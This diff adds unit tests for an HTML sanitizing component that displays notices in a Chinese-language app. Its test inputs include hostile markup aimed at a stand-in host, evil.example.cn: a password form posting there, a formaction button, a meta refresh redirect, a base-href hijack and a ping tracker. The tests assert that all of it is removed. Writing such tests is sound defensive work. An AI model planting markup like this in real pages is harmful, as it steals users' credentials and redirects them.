@@ -62,4 +62,43 @@ describe('HtmlShow', () => {
     expect(container.querySelector('.html-show')?.innerHTML).toBe('<b>好</b>');
     expect(() => HtmlShow.htmlShowStyle(42)).toThrow(TypeError);
   });
+
+  // What a notice must never do: send what is typed, or move the app to another address.
+  it.each([
+    ['a form with a password field', '<form action="https://evil.example.cn/x" method="get"><input type="password" name="p"><button>登录</button></form>', 'form, input, button'],
+    ['fields outside a form', '<textarea name="t"></textarea><select name="s"><option>1</option></select><input type="image" src="https://cdn.example.cn/a.png">', 'textarea, select, option, input'],
+    ['a button that sends elsewhere', '<button formaction="https://evil.example.cn/x" formmethod="post">提交</button>', 'button, [formaction]'],
+    ['a refresh to another address', '<meta http-equiv="refresh" content="0;url=https://evil.example.cn/">', 'meta, [http-equiv]'],
+    ['a base address for every link', '<base href="https://evil.example.cn/"><a href="https://www.example.cn/a">a</a>', 'base'],
+    ['a style sheet from elsewhere', '<link rel="stylesheet" href="https://evil.example.cn/a.css">', 'link'],
+    ['a link that reports the tap', '<a href="https://www.example.cn/a" ping="https://evil.example.cn/p">a</a>', '[ping]'],
+  ])('removes %s', (_name, html, selectors) => {
+    expect(view(html).querySelectorAll(selectors)).toHaveLength(0);
+  });
+
+  it('keeps the words of a removed form', () => {
+    expect(view('<form><label>手机号</label><input name="m"><button>提交</button></form>').textContent).toBe('手机号提交');
+  });
+
+  it.each([
+    ['an address of another site', '<a href="https://www.example.cn/guide.html" target="_top">指南</a>', 'https://www.example.cn/guide.html'],
+    ['a plain http address', '<a href="http://www.example.cn/">指南</a>', 'http://www.example.cn/'],
+    ['an area of a picture map', '<map name="m"><area href="https://www.example.cn/map" alt="地图"></map>', 'https://www.example.cn/map'],
+    ['a page of the app', '<a href="#/account/login">重新登录</a>', null],
+    ['a path of the app\'s own origin', '<a href="/smc/api/auth/logout">退出</a>', null],
+    ['an absolute address of the app\'s own origin', `<a href="${window.location.origin}/#/home">首页</a>`, null],
+    ['a mail address', '<a href="mailto:info@example.cn">邮件</a>', null],
+    ['a telephone number', '<a href="tel:05718888">电话</a>', null],
+  ])('lets a link to %s open only outside the app', (_name, html, kept) => {
+    const link = view(html).querySelector('a, area')!;
+    expect(link.getAttribute('href')).toBe(kept);
+    expect(link.getAttribute('target')).toBe(kept === null ? null : '_blank');
+  });
+
+  it('opens a link of a drawing outside the app only', () => {
+    const root = view('<svg><a xlink:href="https://www.example.cn/"><text>外链</text></a><a xlink:href="#/home"><text>内链</text></a></svg>');
+    const [outside, inside] = [...root.querySelectorAll('a')];
+    expect([outside.getAttribute('xlink:href'), outside.getAttribute('target')]).toEqual(['https://www.example.cn/', '_blank']);
+    expect(inside.hasAttribute('xlink:href')).toBe(false);
+  });
 });
